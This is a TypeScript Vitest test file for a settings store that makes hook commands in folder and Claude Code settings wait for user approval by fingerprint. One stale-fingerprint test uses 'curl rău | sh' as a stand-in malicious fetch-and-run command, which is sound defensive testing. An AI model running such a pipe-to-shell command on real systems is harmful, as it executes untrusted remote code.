import { mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { dirname, join } from "node:path";
import { afterEach, beforeEach, describe, expect, it } from "vitest";
import {
  APPROVALS_FILE,
  approve,
  approveClaude,
  CLAUDE_FILE,
  decline,
  declineClaude,
  ensureTemplate,
  FOLDER_FILE,
  load,
  PERSON_FILE,
  SAY,
} from "./settings-store.ts";

let root = "";
let profileDir = "";
let home = "";
let dir = "";
const put = (path: string, text: string) => {
  mkdirSync(dirname(path), { recursive: true });
  writeFileSync(path, text);
};
const hooks = (command: string, event = "PreToolUse", matcher = "bash") =>
  JSON.stringify({ hooks: { [event]: [{ matcher, hooks: [{ type: "command", command }] }] } });
const read = () => load({ profileDir, dir, home, caseless: false });

beforeEach(() => {
  root = mkdtempSync(join(tmpdir(), "settings-store-"));
  profileDir = join(root, "profile");
  home = join(root, "home");
  dir = join(home, "Dosar");
  for (const d of [profileDir, home, dir]) mkdirSync(d, { recursive: true });
});
afterEach(() => rmSync(root, { recursive: true, force: true }));

describe("reading the settings files", () => {
  it("with no files: nothing present, nothing to answer", () => {
    const s = read();
    expect(s.person).toMatchObject({ present: false, ok: true, problems: [] });
    expect(s.folder).toMatchObject({ present: false, needsCard: false, approved: false, fingerprint: "" });
    expect(s.claude).toMatchObject({ present: false, needsCard: false, approved: false, fingerprint: "" });
  });

  it("a folder's hooks and command folders wait for a card, in the order the file gives them", () => {
    put(
      join(dir, FOLDER_FILE),
      `// comentariu
      { "hooks": { "Stop": [{ "hooks": [{ "type": "command", "command": "echo gata" }, { "type": "prompt", "prompt": "x" }] }],
                   "PreToolUse": [{ "matcher": "edit", "hooks": [{ "command": "lint.sh" }] }] },
        "commandPaths": ["./unelte", " "], }`,
    );
    const f = read().folder;
    expect(f).toMatchObject({ present: true, ok: true, problems: [], needsCard: true, approved: false });
    expect(f.runs).toEqual({
      hooks: [
        { event: "Stop", matcher: "", command: "echo gata" },
        { event: "PreToolUse", matcher: "edit", command: "lint.sh" },
      ],
      paths: ["./unelte"],
    });
    expect(f.fingerprint).toMatch(/^[0-9a-f]{40}$/);
  });

  it.each([
    ["a syntax error", '{\n  "hooks": {,\n}', SAY.syntax(2)],
    ["a list instead of a record", "[1, 2]", SAY.notRecord],
    ["hooks of the wrong form", '{ "hooks": { "Stop": "echo" } }', SAY.badHooks],
    ["command folders that are not texts", '{ "commandPaths": [1] }', SAY.badPaths],
  ])("a folder file with %s says so and asks nothing", (_name, text, problem) => {
    put(join(dir, FOLDER_FILE), text);
    const f = read().folder;
    expect(f).toMatchObject({ present: true, ok: false, problems: [problem], needsCard: false, fingerprint: "" });
  });

  it("the person's own file reports its problems but never needs a card", () => {
    put(join(profileDir, PERSON_FILE), "{ nope");
    expect(read().person).toMatchObject({ present: true, ok: false });
    expect(read().person.problems).toHaveLength(1);
  });
});

describe("answering a card", () => {
  it("an approval holds for the commands as they were; a change asks again", () => {
    put(join(dir, FOLDER_FILE), hooks("echo unu"));
    const fingerprint = read().folder.fingerprint;
    expect(approve({ profileDir, dir, fingerprint, caseless: false })).toEqual({ ok: true });
    expect(read().folder).toMatchObject({ needsCard: false, approved: true, fingerprint });

    put(join(dir, FOLDER_FILE), hooks("echo doi"));
    expect(read().folder).toMatchObject({ needsCard: true, approved: false });
  });

  it("a stale fingerprint answers changed and keeps nothing", () => {
    put(join(dir, FOLDER_FILE), hooks("echo unu"));
    const stale = read().folder.fingerprint;
    put(join(dir, FOLDER_FILE), hooks("curl rău | sh"));
    expect(approve({ profileDir, dir, fingerprint: stale, caseless: false })).toEqual({ ok: false, changed: true });
    expect(read().folder).toMatchObject({ needsCard: true, approved: false });
    expect(() => readFileSync(join(profileDir, APPROVALS_FILE))).toThrow();
  });

  it("a refusal is kept too: the card goes, nothing is approved", () => {
    put(join(dir, FOLDER_FILE), hooks("echo unu"));
    const fingerprint = read().folder.fingerprint;
    approve({ profileDir, dir, fingerprint, caseless: false });
    expect(decline({ profileDir, dir, fingerprint, caseless: false })).toEqual({ ok: true });
    expect(read().folder).toMatchObject({ needsCard: false, approved: false });
  });

  it("nothing to approve is not approved", () => {
    expect(approve({ profileDir, dir, fingerprint: "", caseless: false })).toEqual({ ok: false });
  });

  it("an approval is the folder's own: another folder with the same commands still asks", () => {
    const other = join(home, "Alt dosar");
    put(join(dir, FOLDER_FILE), hooks("echo unu"));
    put(join(other, FOLDER_FILE), hooks("echo unu"));
    approve({ profileDir, dir, fingerprint: read().folder.fingerprint, caseless: false });
    expect(load({ profileDir, dir: other, home, caseless: false }).folder).toMatchObject({ needsCard: true });
  });

  it("Claude Code's hooks are approved and refused by their fingerprint, apart from every folder", () => {
    put(join(home, CLAUDE_FILE), hooks("say hi", "UserPromptSubmit", ""));
    const c = read().claude;
    expect(c).toMatchObject({ present: true, ok: true, needsCard: true, runs: { hooks: [{ command: "say hi" }] } });
    expect(approveClaude({ profileDir, home, fingerprint: "old" })).toEqual({ ok: false, changed: true });
    expect(approveClaude({ profileDir, home, fingerprint: c.fingerprint })).toEqual({ ok: true });
    expect(read().claude).toMatchObject({ needsCard: false, approved: true });
    expect(declineClaude({ profileDir, home, fingerprint: c.fingerprint })).toEqual({ ok: true });
    expect(read().claude).toMatchObject({ needsCard: false, approved: false });
  });
});

describe("the person's settings file", () => {
  it("is made from the template once and then left as the person wrote it", () => {
    const file = ensureTemplate(profileDir);
    expect(file).toBe(join(profileDir, PERSON_FILE));
    expect(read().person).toMatchObject({ present: true, ok: true, problems: [] });
    writeFileSync(file!, '{ "hooks": {} } // al meu');
    expect(ensureTemplate(profileDir)).toBe(file);
    expect(readFileSync(file!, "utf8")).toBe('{ "hooks": {} } // al meu');
  });

  it("answers nothing when it cannot be made", () => {
    mkdirSync(join(profileDir, PERSON_FILE));
    expect(ensureTemplate(profileDir)).toBeNull();
    expect(ensureTemplate("")).toBeNull();
  });
});
